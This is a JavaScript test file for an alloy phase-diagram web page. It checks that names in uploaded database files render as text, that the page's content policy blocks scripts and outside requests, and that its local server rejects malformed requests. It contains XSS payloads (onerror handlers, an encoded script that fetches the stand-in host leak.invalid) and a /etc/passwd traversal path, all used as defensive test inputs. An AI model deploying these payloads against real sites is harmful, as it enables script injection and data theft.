// Hostile files and requests: names from a database reach the page as text,
// the page's policy stops any script or request a missed spot would let in,
// and the page's server survives malformed requests.
import assert from 'node:assert/strict';
import { request } from 'node:http';
import { connect } from 'node:net';
import { networkInterfaces } from 'node:os';
import { describe, test } from 'node:test';

import { pageSession, settle, startServer, svgMarkup, tdbText, textOf } from './support.mjs';

const session = pageSession();

// What a script run by the page would do: set a flag and send the page's
// address to another host.  Neither may ever happen.
const LEAK = 'http://leak.invalid/';
const SCRIPT = `window.pwned=1;fetch('${LEAK}'+location)`;
// The script as an attribute value that survives upper-casing: every
// character a hexadecimal character reference.
const ENCODED = [...SCRIPT].map((c) => `&#X${c.charCodeAt(0).toString(16).toUpperCase()};`).join('');
// A phase name cannot hold '#', ';' or parentheses (a PARAMETER line reads
// them), but keeps its case: markup with a handler that sets the flag.
const PHASE = '"><img/src=x/onerror=window.pwned=1>';

const pbSn = () => tdbText('pb_sn.tdb').toString('latin1');

// [what, file name, text, the names the page must show as they are]
const HOSTILE = [
  ['an element name that is markup', '"><img src=x onerror=alert(1)>.tdb',
    pbSn().replace('ELEMENT SN ', `ELEMENT "><IMG/SRC="X"/ONERROR=${ENCODED}> FCC_A1 0 0 0 !\nELEMENT SN `), []],
  ['phase names with markup, character references, a plus and __proto__', 'names.tdb',
    pbSn().replaceAll('LIQUID', PHASE).replaceAll('FCC_A1', 'A+B').replaceAll('BCT_A5', '__proto__'),
    [PHASE, 'A+B', '__proto__']],
];

// Opens the page, records every request that leaves it, and loads `text`.
async function pageWith(name, text) {
  const page = await session.open(session.url('?from=300&to=700&T=500&X=0.3'));
  page.requests = [];
  await page.route((url) => url.origin !== new URL(session.url()).origin, (route) => {
    if (/^(data|blob):/.test(route.request().url())) { route.continue(); return; }
    page.requests.push(route.request().url());
    route.abort();
  });
  await page.fill('#db-a', 'PB');
  await page.fill('#db-b', 'SN');
  await page.setInputFiles('#db-file', { name, mimeType: 'text/plain', buffer: Buffer.from(text, 'latin1') });
  await page.waitForFunction(() => window.alloyPage.db !== null || document.getElementById('e-db').textContent !== '');
  await settle(page);
  // A moment for a handler that might have been planted to fire.
  await page.waitForTimeout(200);
  return page;
}

describe('names from a file are text', () => {
  for (const [what, name, text, names] of HOSTILE) {
    test(what, async () => {
      const page = await pageWith(name, text);
      assert.equal(await page.evaluate(() => window.pwned), undefined, 'a script of the file ran');
      assert.deepEqual(page.requests, [], 'the page asked for something');
      assert.equal(await page.locator('#db-elements img, #db-status img, #e-db img, svg img, svg foreignObject').count(), 0);
      if (names.length === 0) {
        // The suggestions hold the name as it is written, as a value.
        const options = await page.$$eval('#db-elements option', (list) => list.map((o) => o.value));
        assert.ok(options.some((v) => v.startsWith('"><IMG/SRC="X"/ONERROR=&#X')), options.join(' '));
      } else {
        assert.equal(await textOf(page, '#e-db'), '');
        assert.equal(await textOf(page, '#db-status'), `PB\u2013SN from ${name}: ${names.join(', ')}.`);
        // Every phase has its curve, drawn in a colour of its own, and the
        // diagram names its fields by the phases' own names.
        const colours = await page.$$eval('#gx path[data-phase]', (list) => list.map((p) => [p.dataset.phase, p.getAttribute('stroke')]));
        assert.deepEqual(colours.map(([p]) => p), names);
        assert.equal(new Set(colours.map(([, c]) => c)).size, 3);
        const labels = await page.locator('#tx .field-label').allTextContents();
        assert.ok(labels.includes('A+B'), labels.join(' | '));
        assert.ok(labels.some((l) => l.includes('__proto__')), labels.join(' | '));
        assert.ok((await page.locator('#tx .two-phase-field').count()) >= 2);
        assert.match(await textOf(page, '#events'), / at 456\.14 K: A\+B 0\.\d+, "><img\/src=x\/onerror=window\.pwned=1> 0\.\d+, __proto__ /);
      }
      const everything = (await page.evaluate(() => document.body.innerText)) + (await svgMarkup(page, 'tx'));
      assert.doesNotMatch(everything, /NaN|undefined/);
      assert.deepEqual(page.problems, []);
      await page.context().close();
    });
  }
});

test('the page\'s policy stops what a missed spot would let in: inline handlers and scripts, other origins', async () => {
  const page = await session.open(session.url('?T=1000'));
  // What the browser sends on (a request the policy blocks fails before it).
  const requests = [];
  await page.route('http://leak.invalid/**', (route) => { requests.push(route.request().url()); route.abort(); });
  const policy = await page.getAttribute('meta[http-equiv="Content-Security-Policy"]', 'content');
  assert.match(policy, /default-src 'none'/);
  assert.doesNotMatch(policy, /'unsafe-inline'|'unsafe-eval'|\*|https?:/);
  const outcome = await page.evaluate(async ([leak]) => {
    window.refusedByPolicy = [];
    document.addEventListener('securitypolicyviolation', (e) => window.refusedByPolicy.push(e.effectiveDirective));
    // Markup as a careless line of the page would insert it.
    document.body.insertAdjacentHTML('beforeend',
      `<img src="${leak}img" onerror="window.pwned=1"><div id="handler" onclick="window.pwned=2">x</div>` +
      `<script>window.pwned=3</script><link rel="stylesheet" href="${leak}css">`);
    document.getElementById('handler').click();
    const script = document.createElement('script');
    script.textContent = 'window.pwned=4';
    document.body.appendChild(script);
    let fetched = false;
    try { await fetch(leak + 'fetch'); fetched = true; } catch { /* refused */ }
    await new Promise((r) => setTimeout(r, 200));
    return { pwned: window.pwned, fetched, refused: [...new Set(window.refusedByPolicy)].sort() };
  }, [LEAK]);
  assert.deepEqual(outcome, { pwned: undefined, fetched: false, refused: ['connect-src', 'img-src', 'script-src-attr', 'script-src-elem', 'style-src-elem'] });
  assert.deepEqual(requests, []);
  await page.context().close();
});

describe('the page\'s server', () => {
  // One answer to a raw request: its status line.
  function raw(port, text) {
    return new Promise((resolve, reject) => {
      const socket = connect(port, '127.0.0.1', () => socket.end(text));
      let got = '';
      socket.on('data', (d) => { got += d; });
      socket.on('close', () => resolve(got.split('\r\n')[0]));
      socket.on('error', reject);
    });
  }
  function get(port, path, method = 'GET') {
    return new Promise((resolve, reject) => {
      const r = request({ host: '127.0.0.1', port, path, method }, (res) => { res.resume(); res.on('end', () => resolve(res.statusCode)); });
      r.on('error', reject);
      r.end();
    });
  }

  test('answers malformed requests with 400 and keeps serving, on 127.0.0.1 only', async () => {
    const server = await startServer();
    try {
      const port = Number(new URL(server.url).port);
      for (const [path, status, method] of [
        ['/%', 400], ['/%E0%A4%A', 400], ['/%00', 400], ['/..%2F..%2Fetc%2Fpasswd', 400], ['/', 400, 'POST'],
        ['/missing.js', 404], ['/', 200], ['/index.html', 200, 'HEAD'],
      ]) {
        assert.equal(await get(port, path, method), status, `${method || 'GET'} ${path}`);
      }
      assert.match(await raw(port, 'NOT HTTP AT ALL\r\n\r\n'), /^HTTP\/1\.1 400/);
      assert.equal(await get(port, '/'), 200, 'still serving');
      // Not on any other address of this machine.
      const others = Object.values(networkInterfaces()).flat().filter((a) => a && a.family === 'IPv4' && !a.internal);
      for (const a of others) {
        await assert.rejects(new Promise((resolve, reject) => {
          const s = connect(port, a.address, () => { s.destroy(); resolve(); });
          s.on('error', reject);
        }), `${a.address} answered`);
      }
    } finally {
      server.stop();
    }
  });
});

// Pb-Sn with `n` more copies of its fcc phase: quick to read, slow to map
// (every pair of phases is searched at every temperature).
function manyPhases(n) {
  const text = pbSn();
  const start = text.indexOf('PHASE FCC_A1');
  const block = text.slice(start, text.indexOf('PHASE BCT_A5'));
  let copies = '';
  for (let i = 1; i <= n; i++) copies += block.replaceAll('FCC_A1', `FCC_COPY${i}`);
  return text.replace('PHASE BCT_A5', copies + 'PHASE BCT_A5');
}

test('a file that takes long to map: the busy bar counts the seconds, Cancel goes back and the page answers', async () => {
  const page = await session.open(session.url('?from=300&to=700&T=500&X=0.3'));
  const before = await svgMarkup(page, 'tx');
  await page.setInputFiles('#db-file', { name: 'slow.tdb', mimeType: 'text/plain', buffer: Buffer.from(manyPhases(60), 'latin1') });
  await page.waitForSelector('#busy:not([hidden])');
  assert.match(await textOf(page, '#busy-text'), /^(Reading slow\.tdb|Mapping PB–SN)… \d+\.\d s$/);
  // The page itself answers meanwhile.
  assert.equal(await page.evaluate(() => 1 + 1), 2);
  await page.click('#cancel');
  await settle(page);
  assert.equal(await page.isHidden('#busy'), true);
  assert.equal(await textOf(page, '#busy-note'), 'Cancelled: the page shows the last values it finished.');
  assert.equal(await page.evaluate(() => window.alloyPage.db), null);
  assert.equal(await page.isDisabled('#f-L_alpha'), false);
  assert.equal(await svgMarkup(page, 'tx'), before);
  // The new worker maps: a change of the range is drawn.
  await page.fill('#f-to', '900');
  await settle(page);
  assert.match(await svgMarkup(page, 'tx'), />900</);
  assert.deepEqual(page.problems, []);
  await page.context().close();
});
